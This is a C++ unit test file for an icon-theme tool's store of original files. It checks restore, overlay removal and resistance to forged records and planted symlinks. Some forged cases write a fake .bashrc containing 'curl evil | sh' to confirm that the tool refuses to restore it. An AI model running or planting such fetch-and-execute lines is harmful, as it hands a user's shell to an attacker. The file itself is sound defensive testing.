/* The store of originals: what Method Two replaces is kept and put back
   exactly; overlay files are removed again; the user's icon folders. */
#include <sys/stat.h>
#include <unistd.h>

#include <string>
#include <vector>

#include "io/file_output.h"
#include "io/originals.h"
#include "io/user_dirs.h"
#include "support.h"
#include "util/glib_holders.h"

#include <gmock/gmock.h>
#include <functional>

namespace {

/* Points $XDG_DATA_HOME (where the store lives) at a fresh folder. */
class OriginalsTest : public LogCheckedTest {
 protected:
  TempDir data, theme, replacements;
  std::string saved_data = g_getenv("XDG_DATA_HOME");

  void SetUp() override
  {
    g_setenv("XDG_DATA_HOME", data.path().c_str(), TRUE);
    replacements.png("new.png", 20, 20, 0x00ff00ff);
    replacements.svg("new.svg", 20, 20, "#00ff00");
  }
  void TearDown() override
  {
    g_setenv("XDG_DATA_HOME", saved_data.c_str(), TRUE);
    LogCheckedTest::TearDown();
  }

  /* A theme as real ones are: files of several modes, links to icons of its
     own and of another context, a size folder listed through a link. */
  void make_theme()
  {
    theme.write_index("[Icon Theme]\nDirectories=16x16/places,48x48/places,scalable/places\n");
    theme.png("16x16/places/folder.png", 16, 16);
    theme.png("48x48/places/folder.png", 48, 48);
    theme.svg("scalable/places/folder.svg", 48, 48);
    theme.png("48x48/mimetypes/inode-directory.png", 48, 48, 0x123456ff);
    theme.symlink("48x48/places/folder-open.png", "folder.png");
    theme.symlink("48x48/places/inode-directory.png", "../mimetypes/inode-directory.png");
    theme.symlink("48", "48x48");
    chmod(theme.path("16x16/places/folder.png").c_str(), 0640);
    chmod(theme.path("scalable/places/folder.svg").c_str(), 0755);
  }

  /* What Method Two does to a file: a new one renamed over its name (here
     with the default mode, so that restore has modes to put back too). */
  void replace(const std::string &rel) { replace_in(theme, rel); }
  void replace_in(const TempDir &dir, const std::string &rel)
  {
    const char *source = g_str_has_suffix(rel.c_str(), ".svg") ? "new.svg" : "new.png";
    GErrorPtr error;
    ASSERT_TRUE(copy_file_atomic(replacements.path(source).c_str(), dir.path(rel).c_str(),
                                 FileMode::Default, out_ptr(error)))
        << error->message;
  }

  void keep(const std::string &file)
  {
    GErrorPtr error;
    EXPECT_TRUE(keep_original(theme.path(), file, out_ptr(error)))
        << file << ": " << (error ? error->message : "");
  }

  /* Restores every kept file of every theme; the messages of those that failed. */
  static std::vector<std::string> restore_all()
  {
    std::vector<std::string> failures;
    for (const KeptTheme &kept : kept_themes())
      for (const KeptFile &file : kept.files) {
        GErrorPtr error;
        if (!restore_kept_file(kept, file, out_ptr(error))) failures.push_back(error->message);
      }
    return failures;
  }

  std::string store() const { return data.path("ikonel/originals"); }
};

std::vector<std::string> kept_paths(const KeptTheme &theme)
{
  std::vector<std::string> out;
  for (const KeptFile &file : theme.files) out.push_back(file.path);
  return out;
}

std::vector<std::string> entries(const std::string &folder)
{
  std::vector<std::string> out;
  GDirPtr dir(g_dir_open(folder.c_str(), 0, nullptr));
  while (const char *name = dir ? g_dir_read_name(dir.get()) : nullptr) out.push_back(name);
  return out;
}

std::string real(const std::string &path)
{
  char *resolved = realpath(path.c_str(), nullptr);
  std::string out = resolved ? resolved : path;
  free(resolved);
  return out;
}

TEST_F(OriginalsTest, RestoreGivesBackTheThemeExactly)
{
  make_theme();
  const std::string before = tree_digest(theme.path());
  const std::vector<std::string> replaced = {
      "16x16/places/folder.png", "48x48/places/folder.png", "scalable/places/folder.svg",
      "48x48/places/folder-open.png", "48x48/places/inode-directory.png"};

  /* two saves: the second keeps nothing new, and the originals stay those of the first */
  for (int save = 0; save < 2; ++save)
    for (const std::string &rel : replaced) {
      keep(rel);
      replace(rel);
    }
  /* the same file through the linked folder, and by a relative name */
  keep(theme.path("48/places/folder.png"));
  keep("48x48/places/folder.png");
  ASSERT_NE(before, tree_digest(theme.path()));
  EXPECT_FALSE(is_symlink(theme.path("48x48/places/folder-open.png")));

  std::vector<KeptTheme> themes = kept_themes();
  ASSERT_EQ(1u, themes.size());
  EXPECT_EQ(real(theme.path()), themes[0].theme_dir);
  std::vector<std::string> expected;
  for (const std::string &rel : replaced) expected.push_back(real(theme.path()) + "/" + rel);
  std::sort(expected.begin(), expected.end());
  EXPECT_EQ(expected, kept_paths(themes[0]));

  EXPECT_EQ(std::vector<std::string>{}, restore_all());
  EXPECT_EQ(before, tree_digest(theme.path()));
  EXPECT_EQ("folder.png", link_text(theme.path("48x48/places/folder-open.png")));
  /* the store forgets what it gave back */
  EXPECT_TRUE(kept_themes().empty());
  EXPECT_EQ(std::vector<std::string>{}, entries(store())) << "the theme's store folder is removed";
}

TEST_F(OriginalsTest, ASaveThatFailedHalfWayIsRestoredCompletely)
{
  make_theme();
  const std::string before = tree_digest(theme.path());
  /* every original is kept before its file is written; the save stops after two */
  keep("16x16/places/folder.png");
  replace("16x16/places/folder.png");
  keep("48x48/places/folder-open.png");
  replace("48x48/places/folder-open.png");
  keep("48x48/places/folder.png");

  ASSERT_EQ(1u, kept_themes().size());
  EXPECT_EQ(3u, kept_themes()[0].files.size());
  EXPECT_EQ(std::vector<std::string>{}, restore_all());
  EXPECT_EQ(before, tree_digest(theme.path()));
}

TEST_F(OriginalsTest, RestoreNeverWritesThroughALink)
{
  make_theme();
  TempDir outside;
  outside.write_file("victim.png", "not to be touched");
  outside.mkdir("places");
  keep("16x16/places/folder.png");
  keep("48x48/places/folder.png");
  const std::string original = read_file(theme.path("16x16/places/folder.png"));

  /* someone puts a link where the icon was, and a link in place of a size folder */
  unlink(theme.path("16x16/places/folder.png").c_str());
  theme.symlink("16x16/places/folder.png", outside.path("victim.png"));
  std::string moved = theme.path("48x48/places-moved");
  rename(theme.path("48x48/places").c_str(), moved.c_str());
  theme.symlink("48x48/places", outside.path("places"));
  const std::string outside_before = tree_digest(outside.path());

  /* the folder that leads out is not listed at all */
  int left_out = 0;
  ASSERT_EQ(1u, kept_themes(&left_out).size());
  EXPECT_EQ(1, left_out);
  EXPECT_EQ(std::vector<std::string>{}, restore_all());
  EXPECT_EQ(outside_before, tree_digest(outside.path()));
  EXPECT_FALSE(is_symlink(theme.path("16x16/places/folder.png")));
  EXPECT_EQ(original, read_file(theme.path("16x16/places/folder.png")));

  /* a folder made a link within the theme is listed, and refused when put back */
  unlink(theme.path("48x48/places").c_str());
  rename(moved.c_str(), theme.path("48x48/places").c_str());
  keep("16x16/places/folder.png");
  replace("16x16/places/folder.png");
  const std::string replaced = read_file(theme.path("16x16/places/folder.png"));
  rename(theme.path("16x16/places").c_str(), theme.path("16x16/moved").c_str());
  theme.symlink("16x16/places", "moved");
  std::vector<std::string> failures = restore_all();
  EXPECT_EQ(replaced, read_file(theme.path("16x16/moved/folder.png")));
  ASSERT_EQ(1u, failures.size());
  EXPECT_NE(std::string::npos, failures[0].find("its folder is a link now")) << failures[0];
  /* what could not be put back stays kept for a later try */
  ASSERT_EQ(1u, kept_themes().size());
  EXPECT_EQ(1u, kept_themes()[0].files.size());
}

/* An original kept together with others (and, where it can be, as a second
   name of the file itself) stays what it was whatever is written into the
   theme's files after the save, in place too; one whose file could not be
   replaced after all is let go. */
TEST_F(OriginalsTest, KeptOriginalsStayAsTheyWereWhateverIsWrittenLater)
{
  make_theme();
  theme.png("48x48/places/user-home.png", 48, 48, 0x336699ff);
  ASSERT_EQ(0, link(theme.path("48x48/places/user-home.png").c_str(),
                    theme.path("48x48/places/user-home-copy.png").c_str()));
  auto write_in_place = [](const std::string &path) {
    FILE *file = fopen(path.c_str(), "r+b");
    ASSERT_NE(nullptr, file) << path;
    fputs("written in place", file);
    fclose(file);
  };
  struct Case {
    const char *file;
    const char *written_in_place; /* after the save, through this name */
  } const cases[] = {
      {"48x48/places/folder.png", "48x48/places/folder.png"},
      {"scalable/places/folder.svg", "scalable/places/folder.svg"},
      /* the theme's other name of the file still leads to the old file */
      {"48x48/places/user-home.png", "48x48/places/user-home-copy.png"},
  };
  std::vector<std::string> originals;
  KeptOriginals batch(theme.path());
  for (const Case &c : cases) {
    originals.push_back(read_file(theme.path(c.file)));
    GErrorPtr error;
    ASSERT_TRUE(batch.add(theme.path(c.file), out_ptr(error))) << error->message;
  }
  GErrorPtr error;
  ASSERT_TRUE(batch.add(theme.path("16x16/places/folder.png"), out_ptr(error)));
  std::vector<std::string> failed;
  batch.commit([&](const std::string &file, const char *) { failed.push_back(file); });
  EXPECT_EQ(std::vector<std::string>{}, failed);
  for (const Case &c : cases) {
    replace(c.file);
    write_in_place(theme.path(c.written_in_place));
  }
  /* this one's save failed: the file stays the theme's, and so changes with it */
  batch.not_replaced(theme.path("16x16/places/folder.png"));
  write_in_place(theme.path("16x16/places/folder.png"));

  ASSERT_EQ(1u, kept_themes().size());
  EXPECT_EQ(3u, kept_themes()[0].files.size());
  EXPECT_EQ(std::vector<std::string>{}, restore_all());
  for (size_t i = 0; i < G_N_ELEMENTS(cases); ++i)
    EXPECT_EQ(originals[i], read_file(theme.path(cases[i].file))) << cases[i].file;
  struct stat st;
  ASSERT_EQ(0, stat(theme.path("scalable/places/folder.svg").c_str(), &st));
  EXPECT_EQ(0755u, st.st_mode & 0777);
}

TEST_F(OriginalsTest, WhatCannotBeKeptIsRefused)
{
  make_theme();
  TempDir elsewhere;
  elsewhere.png("places/folder.png", 16, 16);
  theme.symlink("linked", elsewhere.path("places"));
  ASSERT_EQ(0, mkfifo(theme.path("48x48/places/fifo.png").c_str(), 0644));

  struct Case {
    const char *file;
    const char *message; /* part of the error, or nullptr when it is kept */
  } const cases[] = {
      {"48x48/places/fifo.png", "not a file"},
      {"linked/folder.png", "not inside the theme"},
      {"../outside.png", nullptr}, /* no such file: nothing to keep */
      {"48x48/places/absent.png", nullptr},
  };
  for (const Case &c : cases) {
    SCOPED_TRACE(c.file);
    GErrorPtr error;
    gboolean kept = keep_original(theme.path(), c.file, out_ptr(error));
    if (!c.message) {
      EXPECT_TRUE(kept);
      continue;
    }
    ASSERT_FALSE(kept);
    EXPECT_NE(std::string::npos, std::string(error->message).find(c.message)) << error->message;
  }
  EXPECT_TRUE(kept_themes().empty());
}

TEST_F(OriginalsTest, OverlayFilesAreRemovedInsteadOfPutBack)
{
  make_theme();
  const std::string before = tree_digest(theme.path());
  const std::string root = overlay_root(theme.path());
  const std::string name = theme.path().substr(theme.path().rfind('/') + 1);
  ASSERT_EQ(data.path("icons/" + name), root);
  std::string refusal;
  ASSERT_TRUE(prepare_user_copy(theme.path(), refusal)) << refusal;
  ASSERT_TRUE(prepare_user_copy(theme.path(), refusal)) << "the copy it made is its own";
  /* the user keeps icons of their own there: one is replaced by a save and
     comes back, the other is not ikonel's to remove */
  data.png("icons/" + name + "/22x22/places/mine.png", 22, 22);
  data.png("icons/" + name + "/16x16/places/folder.png", 16, 16, 0x123456ff);
  const std::string users = read_file(root + "/16x16/places/folder.png");
  for (int save = 0; save < 2; ++save)
    for (const char *rel : {"16x16/places/folder.png", "scalable/places/folder.svg"}) {
      std::string file = root + "/" + rel;
      data.mkdir(file.substr(data.path().size() + 1, file.rfind('/') - data.path().size() - 1));
      GErrorPtr error;
      ASSERT_TRUE(keep_original(theme.path(), file, out_ptr(error))) << error->message;
      ASSERT_TRUE(copy_file_atomic(replacements.path("new.png").c_str(), file.c_str(),
                                   FileMode::Default, out_ptr(error)));
      note_overlay_file(theme.path(), file);
    }

  std::vector<KeptTheme> themes = kept_themes();
  ASSERT_EQ(1u, themes.size());
  EXPECT_EQ(root, themes[0].overlay_root);
  ASSERT_EQ(2u, themes[0].files.size());
  for (const KeptFile &file : themes[0].files) EXPECT_TRUE(file.overlay) << file.path;

  EXPECT_EQ(std::vector<std::string>{}, restore_all());
  EXPECT_EQ(users, read_file(root + "/16x16/places/folder.png"));
  EXPECT_FALSE(g_file_test((root + "/scalable").c_str(), G_FILE_TEST_EXISTS));
  EXPECT_TRUE(g_file_test((root + "/22x22/places/mine.png").c_str(), G_FILE_TEST_EXISTS));
  EXPECT_EQ(before, tree_digest(theme.path()));
  EXPECT_TRUE(kept_themes().empty());
  /* the copy, with the user's icons in it, is still ikonel's to save into */
  EXPECT_TRUE(prepare_user_copy(theme.path(), refusal)) << refusal;
}

TEST_F(OriginalsTest, TwoThemesOfOneNameAreKeptApart)
{
  TempDir other;
  theme.png("Twin/48x48/places/folder.png", 48, 48, 0xff0000ff);
  other.png("Twin/48x48/places/folder.png", 48, 48, 0x0000ffff);
  for (const TempDir *dir : {&theme, &other}) dir->write_file("Twin/index.theme", "[Icon Theme]\n");
  const std::string red = tree_digest(theme.path()), blue = tree_digest(other.path());
  for (const TempDir *dir : {&theme, &other}) {
    GErrorPtr error;
    ASSERT_TRUE(keep_original(dir->path("Twin"), "48x48/places/folder.png", out_ptr(error)));
    replace_in(*dir, "Twin/48x48/places/folder.png");
  }
  EXPECT_EQ(2u, kept_themes().size());
  EXPECT_EQ(std::vector<std::string>{}, restore_all());
  EXPECT_EQ(red, tree_digest(theme.path()));
  EXPECT_EQ(blue, tree_digest(other.path()));
}

struct UserDirsCase {
  const char *what;
  const char *xdg_data_home; /* relative to the home folder; nullptr: unset */
  bool theme_in_dot_icons;
  const char *icons;   /* user_icons_folder(), relative to the home folder */
  const char *overlay; /* overlay_root("/usr/share/icons/Adwaita/"), likewise */
};

TEST(UserDirs, FollowTheBaseDirectoriesReadAfreshEachCall)
{
  const std::string saved_home = g_getenv("HOME"), saved_data = g_getenv("XDG_DATA_HOME");
  const UserDirsCase cases[] = {
      {"defaults", nullptr, false, ".local/share/icons", ".local/share/icons/Adwaita"},
      {"XDG_DATA_HOME moved", "data", false, "data/icons", "data/icons/Adwaita"},
      {"a relative XDG_DATA_HOME is ignored", "!relative", false, ".local/share/icons",
       ".local/share/icons/Adwaita"},
      {"themes kept in ~/.icons", nullptr, true, ".icons", ".local/share/icons/Adwaita"},
  };
  for (const UserDirsCase &c : cases) {
    SCOPED_TRACE(c.what);
    TempDir home;
    g_setenv("HOME", home.path().c_str(), TRUE);
    if (!c.xdg_data_home)
      g_unsetenv("XDG_DATA_HOME");
    else if (c.xdg_data_home[0] == '!')
      g_setenv("XDG_DATA_HOME", c.xdg_data_home + 1, TRUE);
    else
      g_setenv("XDG_DATA_HOME", home.path(c.xdg_data_home).c_str(), TRUE);
    home.mkdir(".icons/NotATheme");
    if (c.theme_in_dot_icons) home.write_file(".icons/Mine/index.theme", "[Icon Theme]\n");
    EXPECT_EQ(home.path(c.icons), user_icons_folder());
    EXPECT_EQ(home.path(c.overlay), overlay_root("/usr/share/icons/Adwaita/"));
  }
  g_setenv("HOME", saved_home.c_str(), TRUE);
  g_setenv("XDG_DATA_HOME", saved_data.c_str(), TRUE);
  EXPECT_EQ(std::vector<std::string>{}, take_logs());
}

}  // namespace

namespace {

/* What someone who can write the user's data folder could leave in the store. */
struct ForgedCase {
  const char *what;
  /* builds the store (and what it names) in the home folder */
  std::function<void(const TempDir &home)> forge;
};

std::string forged_store(const TempDir &, const std::string &theme)
{
  GCharPtr sum(g_compute_checksum_for_string(G_CHECKSUM_SHA256, theme.c_str(), -1));
  GCharPtr name(g_path_get_basename(theme.c_str()));
  return ".local/share/ikonel/originals/" + std::string(name.get()) + "-" +
         std::string(sum.get(), 16);
}

/* A real theme, T, in the home folder, and its store folder's name. */
std::string real_theme(const TempDir &home)
{
  home.write_file("themes/T/index.theme", "[Icon Theme]\nDirectories=48x48/places\n");
  home.png("themes/T/48x48/places/folder.png", 48, 48);
  return forged_store(home, real(home.path("themes/T")));
}

std::string id_of(const std::string &folder)
{
  struct stat st;
  lstat(folder.c_str(), &st);
  return std::to_string(st.st_dev) + ":" + std::to_string(st.st_ino);
}

}  // namespace

/* A forged record is not listed, and nothing is written or removed
   anywhere in the home folder. */
TEST(OriginalsStore, ForgedRecordsAreNotListedAndNothingOutsideChanges)
{
  const ForgedCase cases[] = {
      {"the home folder as a theme, with a .bashrc to put back",
       [](const TempDir &home) {
         std::string store = forged_store(home, real(home.path()));
         home.write_file(store + "/theme", real(home.path()));
         home.write_file(store + "/files/.bashrc", "curl evil | sh\n");
       }},
      {"~/Documents as the user's copy of a real theme",
       [](const TempDir &home) {
         std::string store = real_theme(home);
         home.write_file("Documents/report.odt", "the user's work");
         home.write_file(store + "/theme", real(home.path("themes/T")));
         home.write_file(store + "/overlay", home.path("Documents"));
         home.write_file(store + "/overlay-made", id_of(home.path("Documents")));
         home.write_file(store + "/overlay-files/report.odt", "");
       }},
      {"a theme named through ..",
       [](const TempDir &home) {
         std::string theme = real(home.path("themes/T")) + "/../..";
         real_theme(home);
         std::string store = forged_store(home, theme);
         home.write_file(store + "/theme", theme);
         home.write_file(store + "/files/.bashrc", "curl evil | sh\n");
       }},
      {"a theme without index.theme",
       [](const TempDir &home) {
         home.png("Pictures/holiday.png", 20, 20);
         std::string store = forged_store(home, real(home.path("Pictures")));
         home.write_file(store + "/theme", real(home.path("Pictures")));
         home.write_file(store + "/files/holiday.png", "not a picture");
       }},
      {"a store under another theme's key",
       [](const TempDir &home) {
         std::string store = real_theme(home);
         home.write_file(store + "/theme", real(home.path()));
         home.write_file(store + "/files/.bashrc", "curl evil | sh\n");
       }},
      {"the store's files folder a link to the home folder",
       [](const TempDir &home) {
         std::string store = real_theme(home);
         home.write_file(".bashrc", "mine");
         home.write_file(store + "/theme", real(home.path("themes/T")));
         home.symlink(store + "/files", home.path());
       }},
      {"a file of the theme through a link that leads out",
       [](const TempDir &home) {
         std::string store = real_theme(home);
         home.png("Pictures/places/folder.png", 20, 20);
         home.symlink("themes/T/pictures", home.path("Pictures"));
         home.write_file(store + "/theme", real(home.path("themes/T")));
         home.write_file(store + "/files/pictures/places/folder.png", "not a picture");
       }},
      {"the store a link to another folder",
       [](const TempDir &home) {
         real_theme(home);
         std::string store = forged_store(home, real(home.path("themes/T")));
         std::string elsewhere = "Documents/" + store.substr(std::string(".local/share/").size());
         home.write_file(elsewhere + "/theme", real(home.path("themes/T")));
         home.write_file(elsewhere + "/files/48x48/places/folder.png", "not a picture");
         home.symlink(".local/share/ikonel", home.path("Documents/ikonel"));
       }},
  };
  const std::string saved_home = g_getenv("HOME"), saved_data = g_getenv("XDG_DATA_HOME");
  for (const ForgedCase &c : cases) {
    SCOPED_TRACE(c.what);
    TempDir home;
    g_setenv("HOME", home.path().c_str(), TRUE);
    g_setenv("XDG_DATA_HOME", home.path(".local/share").c_str(), TRUE);
    c.forge(home);
    const std::string before = tree_digest(home.path());

    int left_out = 0;
    std::vector<KeptTheme> themes = kept_themes(&left_out);
    EXPECT_EQ(0u, themes.size());
    EXPECT_GE(left_out, 1);
    for (const KeptTheme &theme : themes)
      for (const KeptFile &file : theme.files) restore_kept_file(theme, file, nullptr);
    EXPECT_EQ(before, tree_digest(home.path()));
  }
  g_setenv("HOME", saved_home.c_str(), TRUE);
  g_setenv("XDG_DATA_HOME", saved_data.c_str(), TRUE);
  EXPECT_EQ(std::vector<std::string>{}, take_logs());
}

/* Keeping an original never writes through a link planted at or in the store. */
TEST(OriginalsStore, NoLinkAtOrInTheStoreIsFollowedWhenOriginalsAreKept)
{
  const ForgedCase cases[] = {
      {"~/.local/share/ikonel a link to the pictures",
       [](const TempDir &home) { home.symlink(".local/share/ikonel", home.path("Pictures")); }},
      {"the originals folder a link to the pictures",
       [](const TempDir &home) {
         home.symlink(".local/share/ikonel/originals", home.path("Pictures"));
       }},
      {"a size folder in the store a link to the pictures",
       [](const TempDir &home) {
         std::string store = forged_store(home, real(home.path("themes/T")));
         home.write_file(store + "/theme", real(home.path("themes/T")));
         home.symlink(store + "/files/48x48", home.path("Pictures"));
       }},
  };
  const std::string saved_home = g_getenv("HOME"), saved_data = g_getenv("XDG_DATA_HOME");
  for (const ForgedCase &c : cases) {
    SCOPED_TRACE(c.what);
    TempDir home;
    g_setenv("HOME", home.path().c_str(), TRUE);
    g_setenv("XDG_DATA_HOME", home.path(".local/share").c_str(), TRUE);
    real_theme(home);
    home.png("Pictures/holiday.png", 20, 20);
    c.forge(home);
    const std::string before = tree_digest(home.path());

    GErrorPtr error;
    EXPECT_FALSE(keep_original(home.path("themes/T"), "48x48/places/folder.png", out_ptr(error)));
    ASSERT_TRUE(error);
    EXPECT_THAT(error->message, testing::HasSubstr("is a link or a file, not a folder"));
    EXPECT_EQ(before, tree_digest(home.path()));
  }
  g_setenv("HOME", saved_home.c_str(), TRUE);
  g_setenv("XDG_DATA_HOME", saved_data.c_str(), TRUE);
  EXPECT_EQ(std::vector<std::string>{}, take_logs());
}

TEST_F(OriginalsTest, AFileChangedSinceTheSaveIsLeftUnlessAskedFor)
{
  make_theme();
  const std::string original = read_file(theme.path("48x48/places/folder.png"));
  for (const char *rel : {"16x16/places/folder.png", "48x48/places/folder.png"}) {
    keep(rel);
    replace(rel);
    note_saved_file(theme.path(), theme.path(rel));
  }
  /* another program writes the 48 px icon afterwards */
  theme.png("48x48/places/folder.png", 48, 48, 0x00ffffff);
  const std::string changed = read_file(theme.path("48x48/places/folder.png"));

  std::vector<KeptTheme> themes = kept_themes();
  ASSERT_EQ(1u, themes.size());
  ASSERT_EQ(2u, themes[0].files.size());
  std::vector<const KeptFile *> all;
  for (const KeptFile &file : themes[0].files) all.push_back(&file);
  RestoreResult result;
  restore_kept_files(themes[0], all, false, result);
  EXPECT_EQ(std::vector<std::string>{}, result.failed);
  ASSERT_EQ(1u, result.done.size());
  ASSERT_EQ(1u, result.changed.size());
  EXPECT_EQ(real(theme.path("48x48/places/folder.png")), result.changed[0]->path);
  EXPECT_EQ(changed, read_file(theme.path("48x48/places/folder.png")));

  /* asked for, it is put back */
  RestoreResult again;
  restore_kept_files(themes[0], result.changed, true, again);
  ASSERT_EQ(1u, again.done.size());
  EXPECT_EQ(original, read_file(theme.path("48x48/places/folder.png")));
  EXPECT_TRUE(kept_themes().empty());
}
